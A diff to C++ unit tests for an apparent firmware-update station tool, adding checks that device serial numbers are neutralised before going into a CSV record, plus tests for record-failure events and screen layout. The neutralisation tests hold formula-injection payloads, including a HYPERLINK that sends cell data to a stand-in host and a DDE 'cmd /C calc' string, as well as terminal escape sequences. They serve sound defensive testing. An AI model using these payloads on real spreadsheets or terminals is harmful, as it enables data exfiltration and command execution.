@@ -50,9 +50,54 @@ TEST(ShownText, ControlBytesCannotEscapeTheirField) {
                       "cba \xe2\x80\x8b"
                       "S\xc3\xa9rie \xff"),
             "?2J ?cba ?S\xc3\xa9rie \xef\xbf\xbd");
-  EXPECT_EQ(csv_field("plain"), "plain");
-  EXPECT_EQ(csv_field("a,b"), "\"a,b\"");
-  EXPECT_EQ(csv_field("say \"x\"\n"), "\"say \"\"x\"\"\n\"");
+}
+
+// What a device says (its USB serial number) reaches the record inert: no
+// formula for a spreadsheet, no control for a terminal that shows the file,
+// and every character still there to be read back.
+TEST(ShownText, RecordFieldsAreNeutralised) {
+  struct Case {
+    std::string text;
+    std::string field;
+  };
+  const std::vector<Case> cases = {
+      {"plain", "plain"},
+      {"", ""},
+      {"a,b", "\"a,b\""},
+      {"say \"x\"", "\"say \"\"x\"\"\""},
+      // What starts a formula gets a ' in front, inside quotes; inside the
+      // text it is only text.
+      {"=HYPERLINK(\"http://x.example/?\"&A1,\"ok\")",
+       "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"ok\"\")\""},
+      {"@SUM(1+1)*cmd|' /C calc'!A0", "\"'@SUM(1+1)*cmd|' /C calc'!A0\""},
+      {"+1", "\"'+1\""},
+      {"-1", "\"'-1\""},
+      {"a=1", "a=1"},
+      // A tab or a carriage return in front is escaped, and so no longer in
+      // front.
+      {"\t=1+1", "\\u{9}=1+1"},
+      {"\r=1+1", "\\u{d}=1+1"},
+      // Controls and the invisible characters that make a text read as
+      // another, each as \u{hex}: ESC and BEL (a terminal's title), C1's CSI,
+      // a line feed (the record keeps one line per update), U+202E (right to
+      // left), a zero-width space.
+      {"\x1b]0;pwned\x07\x1b[2J", "\\u{1b}]0;pwned\\u{7}\\u{1b}[2J"},
+      {"\xc2\x9b"
+       "2J",
+       "\\u{9b}2J"},
+      {"a\nb", "a\\u{a}b"},
+      {"SN\xe2\x80\xae"
+       "1234",
+       "SN\\u{202e}1234"},
+      {"S\xe2\x80\x8bN", "S\\u{200b}N"},
+      // A backslash stays, unless it would read as the start of an escape.
+      {"C:\\fw\\v2.bin", "C:\\fw\\v2.bin"},
+      {"\\u{1b}", "\\u{5c}u{1b}"},
+      // Invalid UTF-8 as U+FFFD; other characters as they are.
+      {"S\xc3\xa9rie \xff", "S\xc3\xa9rie \xef\xbf\xbd"},
+      {"=\x1b,", "\"'=\\u{1b},\""},
+  };
+  for (const Case& c : cases) EXPECT_EQ(csv_field(c.text), c.field) << c.text;
 }
 
 TEST(UtcTime, MillisecondsInUtc) {
@@ -110,11 +155,25 @@ TEST(EventText, LinesAndJson) {
        t + " failed COM3 after 0.0 s: DataError(McuError(InvalidCommand))\n",
        jt + "\"event\":\"failed\",\"port\":\"COM3\",\"serial\":null,\"error\":"
             "\"DataError(McuError(InvalidCommand))\",\"seconds\":0.012}\n"},
+      {{EventKind::RecordFailed, "", "", {}, {}, "no space left on the device"},
+       t + " record-failed no space left on the device; no update starts until the record is "
+           "written\n",
+       jt + "\"event\":\"record-failed\",\"error\":\"no space left on the device\"}\n"},
+      {{EventKind::RecordResumed, "", "", {}, {}, ""},
+       t + " record-resumed every line written; updates start again\n",
+       jt + "\"event\":\"record-resumed\"}\n"},
   };
   for (const Case& c : cases) {
     EXPECT_EQ(event_line(c.event, kWhen), c.line);
     EXPECT_EQ(event_json(c.event, kWhen), c.json);
   }
+  const RecordTrouble trouble{"read-only file system", 2};
+  EXPECT_EQ(totals_line({3, 0, 0}, trouble),
+            "velk-station: 3 done, 0 failed; the record could not be written (read-only file "
+            "system): 2 lines not in it\n");
+  EXPECT_EQ(totals_json({3, 0, 0}, kWhen, trouble),
+            jt + "\"event\":\"totals\",\"done\":3,\"failed\":0,\"record_error\":\"read-only file "
+                 "system\",\"unwritten\":2}\n");
   // Each control character of a serial number escaped in JSON, C1 (here the
   // one-character CSI) as well as C0, as velk-ports' listing escapes them.
   const std::string csi = "\x1b\xc2\x9b";
@@ -130,7 +189,7 @@ TEST(ScreenText, StatesAndWidth) {
   DeviceState failed{"/dev/ttyACM3", "AB", Phase::Failed,        {}, 0,
                      1500ms,         "x",  "Operation timed out"};
   DeviceState done{"/dev/ttyACM4", "C", Phase::Done, {}, 100, 4748ms, "", ""};
-  const ScreenFacts facts{{1, 1, 4}, "2026-12-17 21:30 UTC", false};
+  const ScreenFacts facts{{1, 1, 4}, "2026-12-17 21:30 UTC", false, {}};
   EXPECT_THAT(screen_lines({held, writing, failed, done}, facts, 200, std::nullopt),
               ElementsAre("/dev/ttyACM10  0001  held by 4242", "/dev/ttyACM2         writing 42 %",
                           "/dev/ttyACM3   AB    FAILED: Operation timed out",
@@ -162,7 +221,7 @@ TEST(ScreenText, LinesStayOneShortOfTheRows) {
       {"/dev/ttyACM3", "", Phase::Failed, {}, 0, 1500ms, "x", "Operation timed out"},
       {"/dev/ttyACM4", "", Phase::Held, 4242, 0, {}, "", ""},
   };
-  const ScreenFacts facts{{1, 1, 5}, "2026-12-17 21:30 UTC", false};
+  const ScreenFacts facts{{1, 1, 5}, "2026-12-17 21:30 UTC", false, {}};
   const std::string done = "/dev/ttyACM0  done in 4.7 s";
   const std::string waiting = "/dev/ttyACM1  waiting";
   const std::string writing = "/dev/ttyACM2  writing 42 %";
@@ -193,9 +252,25 @@ TEST(ScreenText, LinesStayOneShortOfTheRows) {
     EXPECT_EQ(screen_lines(devices, facts, c.columns, c.rows), c.lines)
         << c.rows.value_or(0) << "x" << c.columns;
   }
+  // A record that cannot be written has its line above the totals, drawn
+  // whatever the height, as they are.
+  ScreenFacts failing = facts;
+  failing.record = RecordTrouble{"no space left on the device", 1};
+  const std::string record =
+      "RECORD NOT WRITTEN: no space left on the device; 1 line waiting, no update starts";
+  const std::vector<Case> failing_cases = {
+      {std::nullopt, 100, {done, waiting, writing, failed, held, record, totals}},
+      {6, 100, {done, failed, "... and 3 more: 1 held, 1 writing, 1 waiting", record, totals}},
+      {4, 100, {"... and 5 more: 1 failed, 1 done, 1 held, 1 writing, 1 waiting", record, totals}},
+      {2, 100, {record, totals}},
+  };
+  for (const Case& c : failing_cases) {
+    EXPECT_EQ(screen_lines(devices, failing, 100, c.rows), c.lines) << c.rows.value_or(0);
+  }
   // Stopping: the waiting ones will not start, and a line says how to
   // interrupt, within 79 columns, above the totals.
-  const ScreenFacts stopping{{1, 1, 5}, "2026-12-17 21:30 UTC", true};
+  ScreenFacts stopping = facts;
+  stopping.stopping = true;
   EXPECT_THAT(screen_lines(devices, stopping, 80, 6),
               ElementsAre(done, failed, "... and 3 more: 1 held, 1 writing, 1 will not start",
                           "stopping: Ctrl-C again to interrupt", totals));
@@ -213,7 +288,7 @@ TEST(ScreenText, ColourOnTheStatesThatWantAHand) {
       {"/dev/ttyACM2", "", Phase::NoAccess, {}, 0, {}, "", "", "", "crw-rw---- root:dialout"},
       failed,
   };
-  const ScreenFacts facts{{1, 1, 3}, "2026-12-17 21:30 UTC", false, true};
+  const ScreenFacts facts{{1, 1, 3}, "2026-12-17 21:30 UTC", false, std::nullopt, true};
   EXPECT_THAT(
       screen_lines(devices, facts, 80, std::nullopt),
       ElementsAre("/dev/ttyACM0  \x1b[32mdone in 4.7 s\x1b[0m", "/dev/ttyACM1  writing 42 %",
